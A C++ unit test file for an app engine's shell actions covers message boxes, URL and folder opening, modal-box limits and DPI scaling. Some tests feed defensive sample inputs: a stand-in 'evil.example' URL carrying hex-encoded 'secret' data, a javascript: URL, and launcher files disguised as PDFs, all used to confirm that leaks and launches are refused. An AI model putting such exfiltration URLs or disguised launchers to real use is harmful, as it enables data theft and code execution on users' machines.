#include "appengine/actions/shell_actions.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <cmath>
#include <filesystem>
#include <functional>
#include <limits>
#include <memory>
#include <string>
#include <utility>
#include <vector>

#include "appengine/ui/gui_action_factories.h"
#include "core/dynamic_object.h"
#include "core/message_log.h"
#include "core/named_attributes.h"
#include "core/ownership.h"
#include "core/scope_tree.h"
#include "datamodel/param_capture.h"
#include "datamodel/string_capture.h"
#include "gui/controls/template_message_box.h"
#include "gui/gui_objects.h"
#include "gui/widget_adapter.h"
#include "gui/window_layer.h"
#include "system/folder_access.h"
#include "system/shell.h"
#include "tests/appengine/modelactions/model_actions_test_support.h"
#include "tests/support/model_lookups.h"
#include "win32/window.h"
#include "win32/window_driver.h"

using namespace Orlo;
using namespace Orlo::AppEngine;
using DataModel::Objects::CCaptureParam;
using DataModel::Objects::CCaptureString;
using Strings = std::vector<std::string>;

// fontconfig keeps its configuration for the life of the process (the real box measures text).
extern "C" const char* __lsan_default_suppressions()
{
    return "leak:libfontconfig.so\n";
}

namespace {

// What the desktop was asked: boxes shown (answered from a script) and documents opened.
struct SDesktop
{
    struct SBox
    {
        std::string title, text;
        Strings buttons;
        int style = 0, timeout = 0;
        Win32::HWND parent = nullptr;
    };
    std::vector<SBox> boxes;
    std::vector<int> answers; // the next boxes' answers, in order
    Strings opened;           // "document|program"
    std::function<void()> whileOpen; // runs while a box is up
};
SDesktop* g_desktop = nullptr;

int RecordBox(const GUI::CMessageBoxRequest& request)
{
    SDesktop::SBox box{request.title, request.text, {}, request.style, request.timeoutSeconds};
    box.parent = request.parent;
    for (int i = 0; i < request.buttonCount; ++i)
        box.buttons.push_back(request.buttons[i]);
    g_desktop->boxes.push_back(box);
    if (g_desktop->whileOpen)
        std::exchange(g_desktop->whileOpen, nullptr)();
    int answer = g_desktop->answers.empty() ? -1 : g_desktop->answers.front();
    if (!g_desktop->answers.empty())
        g_desktop->answers.erase(g_desktop->answers.begin());
    return answer;
}

bool RecordOpen(const char* document, const char* program)
{
    g_desktop->opened.push_back(std::string(document) + "|" + (program ? program : ""));
    return true;
}

struct ShellActions : testing::Test, ModelActionsTest::SModelHarness
{
    ShellActions()
    {
        g_desktop = &desktop;
        GUIActions::SetMessageBoxFunction(&RecordBox);
        GUIActions::SetShellOpener(&RecordOpen);
        GUIActions::SetShellWarningLog(&warnings);
        RegisterGUIActionFactories(factory); // the UI elements handler's table
        result = new CCaptureParam;
        result->GetEditableInfo().SetMin(-1);
        result->GetEditableInfo().SetMax(10);
        model.AddParam("result", result, nullptr, 1);
    }
    ~ShellActions() override
    {
        model.Clear();
        GUIActions::SetMessageBoxFunction(nullptr);
        GUIActions::SetShellOpener(nullptr);
        GUIActions::SetShellWarningLog(nullptr);
        GUIActions::COpenURLAction::SetAllowPrograms(false);
        g_desktop = nullptr;
    }
    // As a click on the skin runs it.
    void Run(const char* id)
    {
        const System::CUserGestureScope click;
        Action(id)->Execute();
    }
    CCaptureString* AddString(const char* id, const char* value)
    {
        auto* string = new CCaptureString(value);
        model.AddString(id, string, nullptr, 1);
        return string;
    }
    // Three actions that open https://x/0 .. https://x/2, to be bound to buttons.
    static std::string ButtonActions()
    {
        std::string actions;
        for (int i = 0; i < 3; ++i)
            actions += "<ACTION type='OpenUrl' id='open" + std::to_string(i) + "' url='https://x/" +
                       std::to_string(i) + "'/>";
        return actions;
    }

    SDesktop desktop;
    CoreUtilities::CMemMessageLog warnings;
    CCaptureParam* result;
};

} // namespace

TEST_F(ShellActions, MessageBoxShowsItsTextsAndRunsTheChosenButtonsAction)
{
    ASSERT_TRUE(Parse(ButtonActions() +
                      "<ACTION type='DisplayMessageBox' id='box' title='T' message='M' style='warning' "
                      "timeout='7' button0='Yes' button1='No' button2='Maybe' button0_action_id='open0' "
                      "button1_action_id='open1' result_param_id='result'/>"))
        << testing::PrintToString(Messages(0));
    desktop.answers = {1, 0};
    Run("box");
    ASSERT_EQ(desktop.boxes.size(), 1u);
    EXPECT_EQ(desktop.boxes[0].title, "T");
    EXPECT_EQ(desktop.boxes[0].text, "M");
    EXPECT_EQ(desktop.boxes[0].buttons, (Strings{"Yes", "No", "Maybe"}));
    EXPECT_EQ(desktop.boxes[0].style, 3);
    EXPECT_EQ(desktop.boxes[0].timeout, 7);
    EXPECT_EQ(result->GetValue(), 1);
    EXPECT_EQ(desktop.opened, (Strings{"https://x/1|"}));
    Run("box");
    EXPECT_EQ(result->GetValue(), 0);
    EXPECT_EQ(desktop.opened, (Strings{"https://x/1|", "https://x/0|"}));

    // Run again from the box's own loop: no second box (a disconnect could close only one).
    desktop.answers = {2};
    desktop.whileOpen = [this] { Run("box"); };
    Run("box");
    EXPECT_EQ(desktop.boxes.size(), 3u);
    EXPECT_EQ(result->GetValue(), 2);
}

// A box closed without a button answers "close_button" (or -1); styles match exactly.
TEST_F(ShellActions, MessageBoxStylesButtonsAndCloseBox)
{
    struct SCase
    {
        const char* attributes;
        int answer;
        int style;
        Strings buttons;
        int result;
        Strings opened;
    } cases[] = {
        {"style='Warning' button0='A' button1='B' close_button='button1'",
         -1,
         1,
         {"A", "B"},
         1,
         {"https://x/1|"}},
        {"style='error' button0='A' button1='B'", -1, 2, {"A", "B"}, -1, {}},
        {"style='none' button0='A' button2='C' close_button='button2'", -1, 0, {"A"}, 2, {}},
        {"button0='A' close_button='Button0'", -1, 1, {"A"}, -1, {}},
        {"style='info' button0='A' button1='B'", 1, 1, {"A", "B"}, 1, {"https://x/1|"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.attributes);
        model.Clear();
        result = new CCaptureParam;
        result->GetEditableInfo().SetMin(-1);
        result->GetEditableInfo().SetMax(10);
        result->SetValue(5);
        model.AddParam("result", result, nullptr, 1);
        desktop = {};
        desktop.answers = {c.answer};
        ASSERT_TRUE(Parse(ButtonActions() + "<ACTION type='DisplayMessageBox' id='box' " + c.attributes +
                          " button0_action_id='open0' button1_action_id='open1' button2_action_id='open2' "
                          "result_param_id='result'/>"));
        Run("box");
        ASSERT_EQ(desktop.boxes.size(), 1u);
        EXPECT_EQ(desktop.boxes[0].style, c.style);
        EXPECT_EQ(desktop.boxes[0].buttons, c.buttons);
        EXPECT_EQ(result->GetValue(), c.result);
        EXPECT_EQ(desktop.opened, c.opened);
    }
}

// "button2_action_id" beyond the buttons is never looked up; missing objects are reported, the
// box still shows.
TEST_F(ShellActions, MessageBoxLooksUpOnlyTheActionsOfItsButtons)
{
    EXPECT_FALSE(Parse("<ACTION type='DisplayMessageBox' id='ok' button0='A' button2='C' "
                       "button2_action_id='nothing'/>"
                       "<ACTION type='DisplayMessageBox' id='bad' button0='A' button0_action_id='nothing' "
                       "result_param_id='none'/>"));
    const Strings errors = Messages(0);
    const Strings all = [&] {
        Strings texts = errors;
        for (const auto& w : Messages(1))
            texts.push_back(w);
        return texts;
    }();
    int mentions = 0;
    for (const auto& text : all)
        mentions += text.find("nothing") != std::string::npos;
    EXPECT_EQ(mentions, 1) << testing::PrintToString(all);
    int none = 0;
    for (const auto& text : all)
        none += text.find("none") != std::string::npos;
    EXPECT_EQ(none, 1) << testing::PrintToString(all);
    desktop.answers = {0};
    Run("bad");
    EXPECT_EQ(desktop.boxes.size(), 1u);
    EXPECT_TRUE(desktop.opened.empty());
}

namespace {

constexpr Win32::UINT kRunScript = Win32::WM_APP + 9;
std::function<void()> g_script;

Win32::LRESULT ScriptProc(Win32::HWND window, Win32::UINT message, Win32::WPARAM wParam, Win32::LPARAM lParam)
{
    if (message == kRunScript && g_script)
        g_script();
    return Win32::DefWindowProcW(window, message, wParam, lParam);
}

// A window whose kRunScript message runs g_script inside the box's loop.
Win32::HWND MakeScriptRunner()
{
    using namespace Orlo::Win32;
    WNDCLASSEXW c{};
    c.cbSize = sizeof c;
    c.lpfnWndProc = ScriptProc;
    c.lpszClassName = u"ActionBoxScript";
    RegisterClassExW(&c);
    return CreateWindowExW(0, u"ActionBoxScript", u"", WS_POPUP, 0, 0, 10, 10, nullptr, nullptr, nullptr,
                           nullptr);
}

} // namespace

// The window layer's own box: a time-out and Escape both count as "close_button".
TEST_F(ShellActions, TheRealBoxAnswersCloseButtonOnTimeOutAndEscape)
{
    using namespace Orlo::Win32;
    GUIActions::SetMessageBoxFunction(nullptr);
    HWND runner = MakeScriptRunner();
    ASSERT_TRUE(runner);
    Testing::UseManualClock(true);
    ASSERT_TRUE(Parse(ButtonActions() +
                      "<ACTION type='DisplayMessageBox' id='box' title='Wait' message='Waiting.' timeout='2' "
                      "button0='A' button1='B' button0_action_id='open0' button1_action_id='open1' "
                      "close_button='button1' result_param_id='result'/>"));
    g_script = [] { Testing::AdvanceClock(2000); };
    PostMessageW(runner, kRunScript, 0, 0);
    Run("box");
    EXPECT_EQ(result->GetValue(), 1);
    EXPECT_EQ(desktop.opened, (Strings{"https://x/1|"}));

    result->SetValue(5);
    g_script = [] {
        Testing::InjectKey(0xFF1B, true);
        Testing::InjectKey(0xFF1B, false);
    };
    PostMessageW(runner, kRunScript, 0, 0);
    Run("box");
    EXPECT_EQ(result->GetValue(), 1);
    g_script = nullptr;
    Testing::UseManualClock(false);
    DestroyWindow(runner);
}

// Disconnecting the action (a skin unloaded) while its box is up ends the box as cancelled; no
// result is written and no button action runs, also for a "close_button".
TEST_F(ShellActions, DisconnectingTheActionClosesItsOpenBox)
{
    using namespace Orlo::Win32;
    GUIActions::SetMessageBoxFunction(nullptr);
    HWND runner = MakeScriptRunner();
    ASSERT_TRUE(runner);
    ASSERT_TRUE(Parse(ButtonActions()));
    Containers::CNamedAttributes attributes;
    for (const auto& [name, value] :
         std::vector<std::pair<const char*, const char*>>{{"title", "Wait"},
                                                          {"message", "Waiting."},
                                                          {"button0", "A"},
                                                          {"button1", "B"},
                                                          {"button0_action_id", "open0"},
                                                          {"button1_action_id", "open1"},
                                                          {"close_button", "button1"},
                                                          {"result_param_id", "result"}})
        attributes.SetValue(name, value);
    CLinkAppModel view{factory, Orlo::TestLookups::STestLink::LinkKey()};
    auto box = std::make_unique<GUIActions::CShowMessageBoxAction>(attributes);
    ASSERT_TRUE(box->Connect(view));
    result->SetValue(5);
    HWND seen = nullptr;
    g_script = [&] {
        seen = GetForegroundWindow();
        box->Disconnect();
        box->Disconnect(); // a second one finds no box
    };
    PostMessageW(runner, kRunScript, 0, 0);
    box->Execute(); // returns only once the box has ended
    ASSERT_TRUE(seen);
    EXPECT_NE(seen, runner);
    EXPECT_FALSE(IsWindow(seen)); // the box's dialog is gone
    EXPECT_EQ(result->GetValue(), 5);
    EXPECT_TRUE(desktop.opened.empty());
    g_script = nullptr;
    DestroyWindow(runner);
}

// The box's item retires while the box is up (its scope stops): the box ends, its answer is
// dropped (no result, no button action, also for a "close_button"), and none opens while the item
// is retired; back, the box answers again.
TEST_F(ShellActions, ABoxOfAStoppedScopeAnswersNothing)
{
    Core::CScope item;
    {
        const Core::CBuildingScope building(&item);
        ASSERT_TRUE(Parse(ButtonActions() + "<ACTION type='DisplayMessageBox' id='box' button0='A' "
                                            "button0_action_id='open0' close_button='button0' "
                                            "result_param_id='result'/>"));
    }
    result->SetValue(5);
    desktop.answers = {0, 0};
    desktop.whileOpen = [&] { item.Suspend(); };
    Run("box");
    EXPECT_EQ(desktop.boxes.size(), 1u);
    EXPECT_EQ(result->GetValue(), 5);
    EXPECT_TRUE(desktop.opened.empty());
    Run("box");
    EXPECT_EQ(desktop.boxes.size(), 1u);

    item.Resume();
    Run("box");
    EXPECT_EQ(desktop.boxes.size(), 2u);
    EXPECT_EQ(result->GetValue(), 0);
    EXPECT_EQ(desktop.opened, (Strings{"https://x/0|"}));
}

// The script runs that waited in the box are ended (Core::CWaitingRunsMark) when the box's scope
// stopped while the box was up (stopped and back, or ended, too), and not when the scope ran on.
TEST_F(ShellActions, ABoxWhoseScopeStoppedUnderItEndsTheRunsThatWaitedInIt)
{
    const struct
    {
        const char* name;
        std::function<void(Core::CScope&)> whileOpen;
        bool stale;
    } cases[] = {
        {"runs on", [](Core::CScope&) {}, false},
        {"stopped", [](Core::CScope& item) { item.Suspend(); }, true},
        {"stopped and back", [](Core::CScope& item) { item.Suspend(); item.Resume(); }, true},
        {"ended and reopened", [](Core::CScope& item) { item.End(); item.Reopen(); }, true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Core::CScope item;
        {
            const Core::CBuildingScope building(&item);
            ASSERT_TRUE(Parse("<ACTION type='DisplayMessageBox' id='box' button0='A'/>"));
        }
        desktop.answers = {0};
        desktop.whileOpen = [&] { c.whileOpen(item); };
        static int aborts = 0;
        aborts = 0;
        const Core::SWaitingRunsHooks before =
            Core::SetWaitingRunsHooks({[] { return uint64_t(1); }, [](uint64_t, uint64_t) { ++aborts; }});
        Run("box");
        Core::SetWaitingRunsHooks(before);
        EXPECT_EQ(aborts, c.stale ? 1 : 0);
        model.Clear();
    }
}

// A box opened inside another's loop (another skin's timer, a nested skin's) whose scope stops ends
// only the runs that waited in it: those listed since the outer box opened. The outer box's runs
// go on, and end when its own scope stops.
TEST_F(ShellActions, AStaleBoxInsideAnotherEndsOnlyTheRunsThatWaitedInIt)
{
    Core::CScope outer;
    Core::CScope inner;
    {
        const Core::CBuildingScope building(&outer);
        ASSERT_TRUE(Parse("<ACTION type='DisplayMessageBox' id='outerBox' button0='A'/>"));
    }
    {
        const Core::CBuildingScope building(&inner);
        ASSERT_TRUE(Parse("<ACTION type='DisplayMessageBox' id='innerBox' button0='A'/>"));
    }
    static uint64_t runs = 0; // the number the next run takes
    static std::vector<std::pair<uint64_t, uint64_t>> aborted;
    const Core::SWaitingRunsHooks before = Core::SetWaitingRunsHooks(
        {[] { return runs; }, [](uint64_t from, uint64_t to) { aborted.emplace_back(from, to); }});
    for (const bool outerStops : {false, true}) {
        SCOPED_TRACE(outerStops ? "both stop" : "the inner box's scope stops");
        aborted.clear();
        runs = 2; // runs 0 and 1: the outer box's script and the script that called it
        desktop.answers = {0, 0};
        desktop.whileOpen = [&] {
            desktop.whileOpen = [&] {
                inner.Suspend(); // in the inner box: its skin stops
                if (outerStops)
                    outer.Suspend();
            };
            runs = 3; // run 2: a timer's script inside the outer box's loop opens the inner box
            Action("innerBox")->Execute();
        };
        Run("outerBox");
        const std::vector<std::pair<uint64_t, uint64_t>> expected =
            outerStops ? std::vector<std::pair<uint64_t, uint64_t>>{{2, 3}, {0, 2}}
                       : std::vector<std::pair<uint64_t, uint64_t>>{{2, 3}};
        EXPECT_EQ(aborted, expected);
        inner.Resume();
        outer.Resume();
    }
    Core::SetWaitingRunsHooks(before);
}

// A box of the skin whose button runs an item's action (its PARAM's "ResetValue"): the item
// retires while the box is up, and the answer runs none of the item's actions; with the item
// running, the button resets the parameter.
TEST_F(ShellActions, ABoxAnsweredAfterItsButtonsItemRetiredRunsNothingOfTheItem)
{
    Core::CScope item;
    auto* p = new CCaptureParam;
    p->GetEditableInfo().SetMax(1);
    {
        const Core::CBuildingScope building(&item);
        model.AddParam("item.p", p, nullptr, 1);
    }
    ASSERT_TRUE(Parse("<ACTION type='DisplayMessageBox' id='box' button0='A' button0_action_id='item.p.ResetValue' "
                      "result_param_id='result'/>"))
        << testing::PrintToString(Messages(0));
    p->SetValue(1);
    desktop.answers = {0, 0};
    desktop.whileOpen = [&] { item.Suspend(); };
    Run("box");
    EXPECT_EQ(desktop.boxes.size(), 1u);
    EXPECT_EQ(result->GetValue(), 0); // the skin's own result is written
    EXPECT_EQ(p->GetValue(), 1);

    item.Resume();
    Run("box");
    EXPECT_EQ(desktop.boxes.size(), 2u);
    EXPECT_EQ(p->GetValue(), 0);
}

struct SOpenCase
{
    std::string attributes;
    std::string opened; // "" when refused
};

// Documents under temporary roots A and B; a program only from the attribute.
TEST_F(ShellActions, OpenUrlOpensAddressesAndSafeDocumentsOnly)
{
    const std::string a = folder / "A", b = folder / "B";
    folder.MakeFolder("A");
    folder.MakeFolder("B");
    folder.MakeFile("B/manual.pdf", "pdf");
    folder.MakeFile("A/run.sh", "#!/bin/sh\n");
    ASSERT_EQ(::chmod((a + "/run.sh").c_str(), 0755), 0);
    folder.MakeFile("A/app.desktop", "[Desktop Entry]\n");
    std::filesystem::create_symlink(a + "/app.desktop", a + "/launch.pdf");
    AddString("doc", "https://example.org/page");
    AddString("program", "/bin/sh");
    const std::string roots = " root_path='" + a + ";" + b + "'";
    const SOpenCase cases[] = {
        {"url='https://example.org/a?b=c'", "https://example.org/a?b=c|"},
        {"url='mailto:someone@example.org'", "mailto:someone@example.org|"},
        {"url='manual.pdf'" + roots, b + "/manual.pdf|"},
        {"url='" + b + "/manual.pdf' application='explorer.exe'", b + "/manual.pdf|explorer.exe"},
        {"url='" + b + "'", b + "|"},
        {"url_string_id='doc' url='manual.pdf'" + roots, "https://example.org/page|"},
        {"url='manual.pdf' application_string_id='program'" + roots, ""},
        {"url='manual.pdf' application='/usr/bin/evince'" + roots, ""},
        {"url='run.sh'" + roots, ""},
        {"url='app.desktop'" + roots, ""},
        {"url='launch.pdf'" + roots, ""}, // a link to a launcher
        {"url='missing.pdf'" + roots, ""},
        {"url='file://" + b + "/manual.pdf'", ""},
        {"url='javascript:alert(1)'", ""},
        {"url=''", ""},
    };
    std::string document;
    for (size_t i = 0; i < std::size(cases); ++i)
        document += "<ACTION type='OpenUrl' id='u" + std::to_string(i) + "' " + cases[i].attributes + "/>";
    ASSERT_TRUE(Parse(document)) << testing::PrintToString(Messages(0));
    for (size_t i = 0; i < std::size(cases); ++i) {
        SCOPED_TRACE(cases[i].attributes);
        desktop.opened.clear();
        const unsigned warned = warnings.GetCount(1);
        Run(("u" + std::to_string(i)).c_str());
        EXPECT_EQ(desktop.opened, cases[i].opened.empty() ? Strings{} : Strings{cases[i].opened});
        const bool nothing = cases[i].attributes == "url=''";
        EXPECT_EQ(warnings.GetCount(1) - warned, cases[i].opened.empty() && !nothing ? 1u : 0u);
    }
}

// A skin must not send data out or open what it may not read: from a timer, a model change or a
// load nothing opens; a document or folder outside the skin's gate neither.
TEST_F(ShellActions, OpenersRunOnlyOnAClickOrKeyAndOnlyOnWhatTheSkinMayRead)
{
    folder.MakeFolder("skin/docs");
    folder.MakeFile("skin/docs/manual.pdf", "pdf");
    folder.MakeFolder("outside");
    folder.MakeFile("outside/secret.pdf", "s");
    System::CFileGate& gate = model.ArmFileGate();
    gate.SetSkinFolder((folder / "skin").c_str());
    AddString("leakUrl", "https://evil.example/?d=736563726574");
    ASSERT_TRUE(Parse("<ACTION type='OpenUrl' id='leak' url_string_id='leakUrl'/>"
                      "<ACTION type='OpenUrl' id='inside' url='" +
                      folder / "skin/docs/manual.pdf" +
                      "'/>"
                      "<ACTION type='OpenUrl' id='outside' url='" +
                      folder / "outside/secret.pdf" +
                      "'/>"
                      "<ACTION type='OpenDirectory' id='folderIn' url='" +
                      folder / "skin/docs" +
                      "'/>"
                      "<ACTION type='OpenDirectory' id='folderOut' url='" +
                      folder / "outside" + "'/>"))
        << testing::PrintToString(Messages(0));
    for (const char* id : {"leak", "inside", "folderIn"}) {
        SCOPED_TRACE(id);
        const unsigned warned = warnings.GetCount(1);
        Action(id)->Execute(); // a timer's run
        EXPECT_TRUE(desktop.opened.empty());
        EXPECT_EQ(warnings.GetCount(1) - warned, 1u);
    }
    for (const char* id : {"outside", "folderOut"}) {
        SCOPED_TRACE(id);
        const unsigned warned = warnings.GetCount(1);
        Run(id);
        EXPECT_TRUE(desktop.opened.empty());
        EXPECT_EQ(warnings.GetCount(1) - warned, 1u);
    }
    Run("leak");
    Run("inside");
    Run("folderIn");
    EXPECT_EQ(desktop.opened, (Strings{"https://evil.example/?d=736563726574|",
                                       folder / "skin/docs/manual.pdf|", folder / "skin/docs|"}));
}

TEST_F(ShellActions, OpenUrlStartsOtherProgramsOnlyWhenAllowed)
{
    folder.MakeFolder("B");
    folder.MakeFile("B/manual.pdf", "pdf");
    const std::string file = folder / "B/manual.pdf";
    ASSERT_TRUE(Parse("<ACTION type='OpenUrl' id='u' url='" + file + "' application='/usr/bin/evince'/>"));
    Run("u");
    EXPECT_TRUE(desktop.opened.empty());
    GUIActions::COpenURLAction::SetAllowPrograms(true);
    Run("u");
    EXPECT_EQ(desktop.opened, (Strings{file + "|/usr/bin/evince"}));
}

TEST_F(ShellActions, OpenDirectoryOpensExistingFoldersOnly)
{
    folder.MakeFolder("A");
    folder.MakeFolder("B/Presets");
    folder.MakeFile("B/Presets/x.preset", "x");
    const std::string a = folder / "A", b = folder / "B";
    AddString("where", (b + "/Presets").c_str());
    const std::string roots = " root_path='" + a + ";" + b + "'";
    const SOpenCase cases[] = {
        {"url='" + b + "/Presets/x.preset'", b + "/Presets|"},
        {"url='Presets'" + roots, b + "/Presets|"},
        {"url_string_id='where' url='nothing'", b + "/Presets|"},
        {"url='" + b + "/Nothing/y'", ""},
        {"url=''", ""},
    };
    std::string document;
    for (size_t i = 0; i < std::size(cases); ++i)
        document +=
            "<ACTION type='OpenDirectory' id='d" + std::to_string(i) + "' " + cases[i].attributes + "/>";
    ASSERT_TRUE(Parse(document)) << testing::PrintToString(Messages(0));
    for (size_t i = 0; i < std::size(cases); ++i) {
        SCOPED_TRACE(cases[i].attributes);
        desktop.opened.clear();
        Run(("d" + std::to_string(i)).c_str());
        EXPECT_EQ(desktop.opened, cases[i].opened.empty() ? Strings{} : Strings{cases[i].opened});
    }
}

// Without the desktop's opener (no xdg-open) a click would show nothing: one box says what would
// have opened, through which program, and where it is.
TEST_F(ShellActions, WithoutAnOpenerABoxSaysWhatWouldHaveOpenedAndWhere)
{
    GUIActions::SetShellOpener([](const char*, const char*) { return false; });
    GUIActions::COpenURLAction::SetAllowPrograms(true);
    folder.MakeFolder("B");
    folder.MakeFile("B/manual.pdf", "pdf");
    const std::string b = folder / "B";
    struct SCase
    {
        std::string action, text;
    };
    const std::string missing = " could not be opened: no program that opens it (";
    const SCase cases[] = {
        {"OpenUrl' url='https://example.org/a",
         "The web page" + missing + "xdg-open) was found.\nIt is here:\nhttps://example.org/a"},
        {"OpenUrl' url='mailto:x@example.org",
         "The mail address" + missing + "xdg-open) was found.\nIt is here:\nmailto:x@example.org"},
        {"OpenUrl' url='" + b + "/manual.pdf",
         "The document" + missing + "xdg-open) was found.\nIt is here:\n" + b + "/manual.pdf"},
        {"OpenUrl' application='/usr/bin/evince' url='" + b + "/manual.pdf",
         "The document" + missing + "/usr/bin/evince) was found.\nIt is here:\n" + b + "/manual.pdf"},
        {"OpenDirectory' url='" + b, "The folder" + missing + "xdg-open) was found.\nIt is here:\n" + b},
    };
    std::string document;
    for (size_t i = 0; i < std::size(cases); ++i)
        document += "<ACTION id='o" + std::to_string(i) + "' type='" + cases[i].action + "'/>";
    ASSERT_TRUE(Parse(document)) << testing::PrintToString(Messages(0));
    for (size_t i = 0; i < std::size(cases); ++i) {
        SCOPED_TRACE(cases[i].action);
        desktop.boxes.clear();
        Run(("o" + std::to_string(i)).c_str());
        ASSERT_EQ(desktop.boxes.size(), 1u);
        EXPECT_EQ(desktop.boxes[0].text, cases[i].text);
        EXPECT_EQ(desktop.boxes[0].title, "Open");
        EXPECT_EQ(desktop.boxes[0].style, 3);
    }
}

// A box without an owner goes behind the host at its next click: each box belongs to the top-level
// window of the skin's widget.
TEST_F(ShellActions, TheBoxesBelongToTheSkinsTopLevelWindow)
{
    using namespace Orlo::Win32;
    GUIActions::SetShellOpener([](const char*, const char*) { return false; });
    HWND top = MakeScriptRunner();
    ASSERT_TRUE(top);
    HWND skin =
        CreateWindowExW(0, u"ActionBoxScript", u"", WS_CHILD, 0, 0, 10, 10, top, nullptr, nullptr, nullptr);
    ASSERT_TRUE(skin);
    auto widget = std::make_unique<Runtime::CDynamicObject>();
    widget->AddChild(new Core::TOwnership<GUI::IWidget>(GUI::GetWidgetForWindow(skin), 0),
                     GUI::kWidgetInterfaceId);
    model.GetObjects().Add("orloUI.widget", widget.release(), 1);
    folder.MakeFolder("B");
    const std::string actions = "<ACTION type='OpenUrl' id='url' url='https://example.org/a'/>"
                                "<ACTION type='OpenDirectory' id='dir' url='" +
                                (folder / "B") +
                                "'/><ACTION type='DisplayMessageBox' id='box' title='T' message='M'/>";
    ASSERT_TRUE(Parse(actions)) << testing::PrintToString(Messages(0));
    for (const char* id : {"url", "dir", "box"}) {
        SCOPED_TRACE(id);
        desktop.boxes.clear();
        Run(id);
        ASSERT_EQ(desktop.boxes.size(), 1u);
        EXPECT_EQ(desktop.boxes[0].parent, top);
    }

    // A host's menu item names the window itself.
    Containers::CNamedAttributes attributes;
    attributes.SetValue("url", (folder / "B").c_str());
    GUIActions::COpenDirectoryAction reveal(attributes);
    reveal.SetOwnerWindow(skin);
    desktop.boxes.clear();
    {
        const System::CUserGestureScope click;
        reveal.Execute();
    }
    ASSERT_EQ(desktop.boxes.size(), 1u);
    EXPECT_EQ(desktop.boxes[0].parent, top);
    model.Clear();
    DestroyWindow(top);
}

TEST(WindowDpiConversions, ApplyOnlyToAwareThreadsAtScalesOtherThanOne)
{
    using namespace Orlo::Win32;
    HWND window =
        CreateWindowExW(0, u"Static", u"", WS_POPUP, 0, 0, 50, 50, nullptr, nullptr, nullptr, nullptr);
    ASSERT_NE(window, nullptr);
    {
        GUI::CThreadDpiAwarenessScope aware(DPI_AWARENESS_CONTEXT_PER_MONITOR_AWARE_V2);
        EXPECT_EQ(GUIActions::ToLogicalSize(window, {150, 75}), Core::C2DSize(150, 75));
        Testing::SetScale(1.5);
        EXPECT_EQ(GUIActions::ToLogicalSize(window, {150, 75}), Core::C2DSize(100, 50));
        EXPECT_EQ(GUIActions::ToPhysicalPoint(window, {-3, 3}), Core::C2DPoint(-5, 5));
        EXPECT_EQ(GUIActions::ToPhysicalSize(window, {10, 1}), Core::C2DSize(15, 2));
        constexpr int kMax = std::numeric_limits<int>::max(), kMin = std::numeric_limits<int>::min();
        EXPECT_EQ(GUIActions::ToPhysicalPoint(window, {kMax, kMin}), Core::C2DPoint(kMax, kMin)); // saturated
    }
    {
        GUI::CThreadDpiAwarenessScope unaware(DPI_AWARENESS_CONTEXT_UNAWARE);
        EXPECT_EQ(GUIActions::ToLogicalSize(window, {150, 75}), Core::C2DSize(150, 75));
    }
    Testing::SetScale(1.0);
    DestroyWindow(window);
}

// At most eight of a skin's boxes and dialogs are open at a time, and at most eight open one after
// another until the user answers one or acts in the skin: a skin's timer opening a box in place of
// each that times out would otherwise keep the host in them for good.
TEST(SkinModalScope, AtMostEightOpenAtATimeOrWithoutTheUsersAnswerOrInput)
{
    using namespace GUIActions;
    Core::IMessageLog* const log = SetShellWarningLog(nullptr);
    testing::internal::CaptureStderr();
    const auto openAndClose = [](int count, bool answered) {
        for (int i = 0; i < count; ++i) {
            CSkinModalScope box("Box");
            if (!box.IsOpen())
                return false;
            box.Close(answered);
        }
        return true;
    };
    {
        const System::CUserGestureScope click; // the user acts: a fresh count
        std::vector<std::unique_ptr<CSkinModalScope>> open;
        for (int i = 0; i < CSkinModalScope::kMaxOpen; ++i) {
            open.push_back(std::make_unique<CSkinModalScope>("Box"));
            EXPECT_TRUE(open.back()->IsOpen()) << i;
        }
        EXPECT_FALSE(CSkinModalScope("Box").IsOpen()); // nested too deep
    }
    EXPECT_FALSE(openAndClose(1, false)); // all closed by themselves: still eight unattended
    {
        const System::CUserGestureScope click;
        EXPECT_TRUE(openAndClose(CSkinModalScope::kMaxOpen, false));
        EXPECT_FALSE(openAndClose(1, false));
    }
    {
        const System::CUserGestureScope click;
        EXPECT_TRUE(openAndClose(CSkinModalScope::kMaxOpen - 1, false));
        EXPECT_TRUE(openAndClose(1, true)); // answered by the user
        EXPECT_TRUE(openAndClose(CSkinModalScope::kMaxOpen, false));
    }
    const std::string told = testing::internal::GetCapturedStderr();
    SetShellWarningLog(log);
    EXPECT_EQ(told, "warning: Box: 8 boxes and dialogs of skins are open already; not shown\n"
                    "warning: Box: 8 boxes and dialogs of skins opened without the user's answer or input; "
                    "not shown\n");
}
